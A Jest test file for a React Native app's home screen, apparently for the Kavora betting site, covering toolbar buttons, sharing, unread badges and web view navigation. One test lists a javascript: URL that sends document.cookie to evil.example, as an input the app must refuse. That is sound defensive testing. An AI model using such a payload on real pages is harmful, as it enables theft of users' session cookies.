import { act, fireEvent, screen } from '@testing-library/react-native';
import { Dimensions } from 'react-native';
import { inboxFor } from '../../inbox/inbox';
import { createFakePlatform } from '../../testing/fakePlatform';
import { pageSays } from '../../testing/siteWebView';
import { DOC, LANDSCAPE, PORTRAIT, showHome } from '../../testing/homeTestbed';
import {
  ACCESS_BLOCKED_MESSAGE,
  ACCESS_BLOCKED_RECHECK,
  ACCESS_BLOCKED_TITLE,
  CONFIG_PROBLEM_TEXT,
  INBOX_UNREAD_LABEL,
  TOOLBAR_HOME_LABEL,
  TOOLBAR_INBOX_LABEL,
  TOOLBAR_INSTAGRAM_LABEL,
  TOOLBAR_REFRESH_LABEL,
  TOOLBAR_SHARE_LABEL,
  TOOLBAR_TELEGRAM_LABEL,
} from '../../ui/texts';

/**
 * The anchored pattern takes the buttons (`toolbar-home`) and leaves out the bar itself
 * (`home-toolbar`). Ids come in tree order, and the result is an empty list when the toolbar is
 * hidden.
 */
const toolbarIds = () => screen.queryAllByTestId(/^toolbar-[a-z]+$/).map((e) => e.props.testID as string);
/**
 * Looks the web view up again at each call and throws unless exactly one is mounted.
 */
const webView = () => screen.getByTestId('home-webview');
/** The web view offers a navigation, as the native side does. */
async function offer(url: string) {
  await fireEvent(webView(), 'shouldStartLoadWithRequest', {
    nativeEvent: {
      url,
      lockIdentifier: 1,
      navigationType: 'click',
      isTopFrame: true,
      canGoBack: false,
      canGoForward: false,
      loading: false,
      title: '',
    },
  });
  // The event handler's follow-up work is asynchronous; this empty act lets it settle before the
  // caller's expectations.
  await act(async () => {});
}

/** Lets the dialogs' fade run (on fake timers). */
async function fade() {
  // Needs `jest.useFakeTimers()` earlier in the test. The async form of the advance also lets
  // promises settle between timers.
  await act(async () => {
    await jest.advanceTimersByTimeAsync(400);
  });
}

/**
 * Both keys are removed first, so a field left out means an absent key, which differs from a
 * stored `false`: the badge cases expect `null` for the one and `false` for the other.
 */
async function seed(prefs: { lastTime?: number; unreadMessage?: boolean }) {
  const p = createFakePlatform().preferences;
  await p.remove('lastTime');
  await p.remove('unreadMessage');
  if (prefs.lastTime !== undefined) await p.setInt('lastTime', prefs.lastTime);
  // Compared with `undefined` and not by truthiness, so that `false` is written too.
  if (prefs.unreadMessage !== undefined) await p.setBool('unreadMessage', prefs.unreadMessage);
}

beforeEach(async () => {
  await seed({});
  // `Dimensions` is shared by the whole test file. Without this reset, a test that ended in
  // landscape would leave the next one without a toolbar.
  Dimensions.set({ window: PORTRAIT, screen: PORTRAIT });
});
// The access-blocked test turns fake timers on and relies on this hook to turn them off.
afterEach(() => jest.useRealTimers());

describe('MyHomePage toolbar', () => {
  it('shows the site under six buttons, in order from the left', async () => {
    await showHome();
    expect(toolbarIds()).toEqual([
      'toolbar-home',
      'toolbar-inbox',
      'toolbar-instagram',
      'toolbar-telegram',
      'toolbar-share',
      'toolbar-refresh',
    ]);
    expect(webView().props.source).toEqual({ uri: DOC.url });
    // The same buttons as TalkBack reads them: each by its Persian name.
    const names = screen.getAllByRole('button').map((b) => b.props.accessibilityLabel);
    // Querying by role also proves that the home offers no further button. The inbox has its plain
    // name here because nothing was seeded as unread.
    expect(names).toEqual([
      TOOLBAR_HOME_LABEL,
      TOOLBAR_INBOX_LABEL,
      TOOLBAR_INSTAGRAM_LABEL,
      TOOLBAR_TELEGRAM_LABEL,
      TOOLBAR_SHARE_LABEL,
      TOOLBAR_REFRESH_LABEL,
    ]);
  });

  it('shows four buttons, packed, when both names are empty', async () => {
    // An empty string hides a button, while `undefined` does not: the next test still finds and
    // presses the Telegram one.
    await showHome({ ...DOC, instagram: '', telegram: '' });
    expect(toolbarIds()).toEqual(['toolbar-home', 'toolbar-inbox', 'toolbar-share', 'toolbar-refresh']);
  });

  it('opens the apps with the names appended as they are; a missing name reads "null"', async () => {
    const platform = await showHome({ ...DOC, instagram: 'kavora bet&x=1', telegram: undefined });
    await fireEvent.press(screen.getByTestId('toolbar-instagram'));
    await fireEvent.press(screen.getByTestId('toolbar-telegram'));
    // The space, `&` and `=` go through without URL encoding, and the undefined name turns into
    // the text `null`.
    expect(platform.launched).toEqual(['instagram://user?username=kavora bet&x=1', 'tg://resolve?domain=null']);
  });

  it('stays as it is when the app to open is not installed', async () => {
    const platform = createFakePlatform();
    // The toolbar's press handler discards the promise of the action, so the action has to absorb
    // this rejection itself; otherwise it would surface as an unhandled one.
    platform.launcher.openURL = async () => {
      throw new Error('No Activity found to handle Intent');
    };
    await showHome(DOC, platform);
    await fireEvent.press(screen.getByTestId('toolbar-instagram'));
    expect(toolbarIds()).toHaveLength(6);
  });

  it('shares the exact message with its title and subject', async () => {
    const platform = await showHome({ ...DOC, share: 'https://dl.site.test/k.apk?a=1 ' });
    await fireEvent.press(screen.getByTestId('toolbar-share'));
    expect(platform.shared).toEqual([
      {
        message:
          'سلام. لینک دانلود اپلیکیشن کاورا: \r\n https://dl.site.test/k.apk?a=1 \r\n کاورا: معتبرترین سایت پیش بینی ورزشی و بازی\u200Cهای آنلاین',
        title: 'Share Kavora ...',
        subject: 'Share Kavora ...',
      },
    ]);
  });

  it.each([
    ['missing', undefined],
    ['not a text', 42],
  ])('shares nothing when share is %s', async (_case, share) => {
    const platform = await showHome({ ...DOC, share });
    await fireEvent.press(screen.getByTestId('toolbar-share'));
    expect(platform.shared).toEqual([]);
  });
});

describe('MyHomePage with a site address it must not load', () => {
  // A script, plain http, a local file and an empty text are each refused before `WebHome` is
  // mounted, so no web view state is created for them. `%j` prints the address as JSON, which
  // keeps the empty one readable in the test name.
  it.each([
    "javascript:fetch('https://evil.example/?c='+document.cookie)",
    'http://site.test/',
    'file:///sdcard/x.html',
    '',
  ])('%j: the configuration error screen, no web view', async (url) => {
    const platform = await showHome({ ...DOC, url });
    expect(screen.getByTestId('config-error')).toBeTruthy();
    expect(screen.queryByTestId('home-webview')).toBeNull();
    // The user reads why in Persian; the log keeps the reason in its own words.
    expect(screen.getByTestId('config-error-reason')).toHaveTextContent(CONFIG_PROBLEM_TEXT['site-url']);
    expect(platform.logs.some((l) => l.startsWith('configuration error: '))).toBe(true);
  });
});

describe('MyHomePage inbox button', () => {
  it('opens one inbox for a double tap; after coming back it opens it again', async () => {
    await showHome();
    // The second tap comes before the inbox covers the home.
    const inbox = screen.getByTestId('toolbar-inbox');
    // Both presses go to the element found before the first one, as a fast double tap would.
    await fireEvent.press(inbox);
    await fireEvent.press(inbox);
    expect(await screen.findAllByTestId('MessageScreen')).toHaveLength(1);
    await fireEvent.press(screen.getByTestId('inbox-back'));
    // Lets the home regain focus; its focus effect calls `toolbar.focused()`, which makes the
    // inbox button work again.
    await act(async () => {});
    expect(screen.queryByTestId('MessageScreen')).toBeNull();
    await fireEvent.press(screen.getByTestId('toolbar-inbox'));
    expect(await screen.findAllByTestId('MessageScreen')).toHaveLength(1);
  });
});

describe('MyHomePage unread badge', () => {
  // Read once while the cases are being defined. The boundary cases hold only if the platform made
  // later by `showHome` reports the same time.
  const now = createFakePlatform().now;

  // Columns: name, seeded preferences, whether the badge shows, and the stored `unreadMessage`
  // afterwards. With `now + 1` the badge shows and `true` stays; with exactly `now` the time has
  // expired, so the badge is hidden and `false` is written. Without `lastTime` the stored `true`
  // is left untouched although no badge shows.
  it.each<[string, { lastTime?: number; unreadMessage?: boolean }, boolean, boolean | null]>([
    ['future lastTime, unread', { lastTime: now + 1, unreadMessage: true }, true, true],
    ['future lastTime, unread absent', { lastTime: now + 60_000 }, false, null],
    ['future lastTime, read', { lastTime: now + 60_000, unreadMessage: false }, false, false],
    ['lastTime equal to now counts as expired', { lastTime: now, unreadMessage: true }, false, false],
    ['past lastTime', { lastTime: now - 1, unreadMessage: true }, false, false],
    ['no lastTime: nothing read or written', { unreadMessage: true }, false, true],
  ])('%s', async (_case, prefs, badge, stored) => {
    await seed(prefs);
    const platform = await showHome();
    expect(screen.queryByTestId('unread-badge') !== null).toBe(badge);
    // Lets a pending preference write finish before the stored value is read back.
    await act(async () => {});
    expect(await platform.preferences.getBool('unreadMessage')).toBe(stored);
  });

  it('goes on the inbox tap, before the inbox opens, and stays gone after coming back', async () => {
    await seed({ lastTime: now + 60_000, unreadMessage: true });
    await showHome();
    expect(screen.getByTestId('unread-badge')).toBeTruthy();
    // The red dot is heard too: the inbox button's name says that unread messages wait.
    await fireEvent.press(screen.getByRole('button', { name: INBOX_UNREAD_LABEL }));
    expect(await screen.findByTestId('MessageScreen')).toBeTruthy();
    await fireEvent.press(screen.getByTestId('inbox-back'));
    await act(async () => {});
    // Proves that the home is showing again, so the missing badge below cannot be explained by a
    // missing toolbar.
    expect(screen.getByTestId('toolbar-inbox')).toBeTruthy();
    expect(screen.queryByTestId('unread-badge')).toBeNull();
  });
});

describe('MyHomePage live badge', () => {
  afterEach(() => jest.useRealTimers());

  it("lights when a message is stored while the home is on screen, within the store's wait; the inbox clears it", async () => {
    jest.useFakeTimers();
    const platform = await showHome();
    expect(screen.queryByTestId('unread-badge')).toBeNull();
    const storing = inboxFor(platform).write({ title: 'گل', text: 'دقیقه ۹۰', url: undefined });
    await act(() => jest.advanceTimersByTimeAsync(999));
    expect(screen.queryByTestId('unread-badge')).toBeNull();
    await act(async () => {
      await jest.advanceTimersByTimeAsync(1);
      await storing;
      await inboxFor(platform).whenIdle();
    });
    expect(screen.getByTestId('unread-badge')).toBeTruthy();
    await fireEvent.press(screen.getByRole('button', { name: INBOX_UNREAD_LABEL }));
    expect(await screen.findByTestId('MessageScreen')).toBeTruthy();
    await act(() => jest.advanceTimersByTimeAsync(100));
    await fireEvent.press(screen.getByTestId('inbox-back'));
    await act(() => jest.advanceTimersByTimeAsync(100));
    expect(screen.queryByTestId('unread-badge')).toBeNull();
    expect(await platform.preferences.getBool('unreadMessage')).toBe(false);
  });
});

describe('MyHomePage web view', () => {
  it('follows the load progress with the bar over the page, gone at 100 %', async () => {
    await showHome();
    // The native fraction 0.35 reaches the state as 35 percent, is kept as 35 / 100, and is
    // announced by the bar as 35. At 1 the `loadProgress < 1` condition fails and the bar is
    // removed.
    await fireEvent(webView(), 'loadingProgress', { nativeEvent: { progress: 0.35 } });
    expect(screen.getByTestId('load-progress').props.accessibilityValue.now).toBe(35);
    await fireEvent(webView(), 'loadingProgress', { nativeEvent: { progress: 1 } });
    expect(screen.queryByTestId('load-progress')).toBeNull();
  });

  it('reloads with the page left in view: no loading cover over the web view', async () => {
    // The native reload command has no view to go to in tests.
    const errors = jest.spyOn(console, 'error').mockImplementation(() => {});
    try {
      await showHome();
      // Counts spinners by host element type, so a loading cover is caught whatever its test id.
      const spinners = () => screen.container.queryAll((n) => n.type === 'ActivityIndicator').length;
      await fireEvent.press(screen.getByTestId('toolbar-refresh'));
      expect(spinners()).toBe(0);
      expect(screen.getByTestId('home-webview')).toBeTruthy();
    } finally {
      // Restored in `finally`, so a failing expectation does not leave `console.error` silenced
      // for later tests.
      errors.mockRestore();
    }
  });

  it('forwards the page console to the log and leaves other page messages alone', async () => {
    const platform = await showHome();
    await pageSays({ kavora: 'console', message: 'hello 1' }, { testID: 'home-webview' });
    await fireEvent(webView(), 'message', {
      nativeEvent: { url: 'https://site.test', data: 'the site talking to itself' },
    });
    expect(platform.logs).toContain('hello 1');
    expect(platform.logs).not.toContain('the site talking to itself');
  });

  it('sends Instagram and Telegram links to the apps, after logging the address', async () => {
    const platform = await showHome();
    await offer('https://www.instagram.com/kavora');
    await offer('https://t.me/kavora_channel');
    expect(platform.launched).toEqual(['instagram://user?username=kavora', 'tg://resolve?domain=kavora_channel']);
    // Other log lines may be present; `arrayContaining` checks neither them nor the order.
    expect(platform.logs).toEqual(
      expect.arrayContaining(['https://www.instagram.com/kavora', 'https://t.me/kavora_channel']),
    );
  });

  it('opens one access-blocked dialog per refused navigation; outside tap or back closes the top one', async () => {
    // Switched on before rendering, so that the dialogs' animations are scheduled on the fake
    // clock that `fade` advances.
    jest.useFakeTimers();
    await showHome();
    await offer('https://www.google.com/');
    await offer('https://google.com/search?q=x');
    await fade();
    // Each dialog is modal, so the accessibility tree hides the one below: count them all.
    const all = { includeHiddenElements: true };
    expect(screen.getAllByTestId('access-blocked-dialog', all)).toHaveLength(2);
    expect(screen.getAllByText(ACCESS_BLOCKED_TITLE, all)).toHaveLength(2);
    expect(screen.getAllByText(ACCESS_BLOCKED_MESSAGE, all)).toHaveLength(2);
    expect(screen.getAllByText(ACCESS_BLOCKED_RECHECK, all)).toHaveLength(2);
    const backdrops = screen.getAllByTestId('access-blocked-dialog-backdrop', all);
    // Dialogs are rendered oldest first, so the last backdrop belongs to the top one.
    await fireEvent.press(backdrops[backdrops.length - 1]);
    await fade();
    expect(screen.getAllByTestId('access-blocked-dialog', all)).toHaveLength(1);
    expect(screen.getByText(ACCESS_BLOCKED_RECHECK)).toBeTruthy();
    // The web view stayed on its page: the refused address was answered "no".
    expect(webView().props.source).toEqual({ uri: DOC.url });
  });

  it('keeps one web view through toolbar changes and rotations, without reloading it', async () => {
    jest.useFakeTimers();
    try {
      await seed({ lastTime: createFakePlatform().now + 60_000, unreadMessage: true });
      await showHome();
      // Keeps the element itself: the `toBe` checks below compare identity, so a web view that was
      // remounted would fail even with equal props.
      const first = webView();
      const source = first.props.source;
      await fireEvent.press(screen.getByTestId('toolbar-inbox'));
      await act(async () => {});
      await fireEvent.press(screen.getByTestId('inbox-back'));
      await act(async () => {
        Dimensions.set({ window: LANDSCAPE, screen: LANDSCAPE });
      });
      await act(async () => {
        await jest.advanceTimersByTimeAsync(1000);
      });
      // The hidden toolbar leaves an empty slot in the tree, so the web view keeps its position
      // and stays mounted.
      expect(screen.queryByTestId('home-toolbar')).toBeNull();
      expect(webView()).toBe(first);
      await act(async () => {
        Dimensions.set({ window: PORTRAIT, screen: PORTRAIT });
      });
      await act(async () => {
        await jest.advanceTimersByTimeAsync(1000);
      });
      expect(screen.getByTestId('home-toolbar')).toBeTruthy();
      expect(webView()).toBe(first);
      // Identity again: a new source object fails here even if its address is the same.
      expect(webView().props.source).toBe(source);
    } finally {
      jest.useRealTimers();
    }
  });
});
